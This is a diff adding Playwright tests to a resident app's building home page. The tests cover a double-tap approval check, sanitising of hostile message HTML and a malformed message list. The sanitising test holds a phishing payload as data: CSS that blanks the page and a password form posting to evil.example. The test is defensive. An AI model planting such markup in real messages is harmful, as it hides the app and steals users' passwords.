@@ -123,6 +123,56 @@ test.describe('building home page', () => {
     expect(mobile.at(-1)?.authorization).not.toBe(`Bearer ${oldHead}.${oldClaims}.***`);
   });
 
+  test('a double tap on the approval re-check asks once and leaves one alert and no loader', async ({ page, api }) => {
+    await signInAsResident(page, api, { last_building_id: 12 });
+    await page.goto('/home/12');
+    await page.locator('[data-test="check-if-still-guest"]').dblclick();
+    await expect(page.locator('ion-alert')).toContainText('Approvazione account');
+    await page.waitForLoadState('networkidle');
+    await expect(page.locator('ion-alert')).toHaveCount(1);
+    await expect(page.locator('ion-loading')).toHaveCount(0);
+    expect(await api.requests({ path: '/cv-users/api/v1/users/update/token' })).toHaveLength(1);
+  });
+
+  test("a message's hostile text neither blanks the app nor shows a form", async ({ page, api }) => {
+    const hostile =
+      '<p>Avviso</p><style>ion-header,ion-content{visibility:hidden!important}</style>' +
+      '<p style="position: fixed; inset: 0; z-index: 99999; background-color: white; color: red">Urgente</p>' +
+      '<form action="https://evil.example/steal" method="post"><input type="password" name="pwd"><button>Accedi</button></form>';
+    const message = {
+      id: 501,
+      type: 0,
+      title: 'Avviso importante',
+      message: hostile,
+      user: { id: 90, name: 'Studio Ferri Amministrazioni', picture: 'user_man.jpg' },
+      start: '2026-12-24T08:00:00Z',
+      updated_at: '2026-12-24 08:00:00',
+      attachments: [],
+    };
+    await signInAsResident(page, api);
+    await api.plan({ method: 'GET', path: '/api/v1/app/7/messages', status: 200, body: { data: [message], total: 1, per_page: 10 } });
+    await page.goto('/home/7');
+    const card = page.locator('app-highlighted-message [data-message="501"]');
+    await expect(card).toContainText('Avviso');
+    await expect(card.locator('.preview p').last()).toHaveText('Urgente');
+    expect(await card.locator('.preview p').last().evaluate((p) => getComputedStyle(p).position)).toBe('static');
+    await expect(card.locator('form, input, button, style')).toHaveCount(0);
+    await expect(tiles(page).first()).toBeVisible();
+    await expect(page.locator('[data-page="home"]')).toBeVisible();
+  });
+
+  test('a message list that is not a list shows no messages, and the rest of the page works', async ({ page, api }) => {
+    const errors: string[] = [];
+    page.on('console', (line) => void (line.type() === 'error' && errors.push(line.text())));
+    await signInAsResident(page, api);
+    await api.plan({ method: 'GET', path: '/api/v1/app/7/messages', status: 200, body: { data: 'x', total: 1, per_page: 10 } });
+    await page.goto('/home/7');
+    await expect(tiles(page).first()).toBeVisible();
+    await page.waitForLoadState('networkidle');
+    await expect(page.locator('app-highlighted-message')).toHaveCount(0);
+    expect(errors.filter((line) => line.includes('TypeError'))).toEqual([]);
+  });
+
   test('going offline shows the offline card, and its retry reloads once online', async ({ page, api, context }) => {
     await signInAsResident(page, api);
     await page.goto('/home/7');
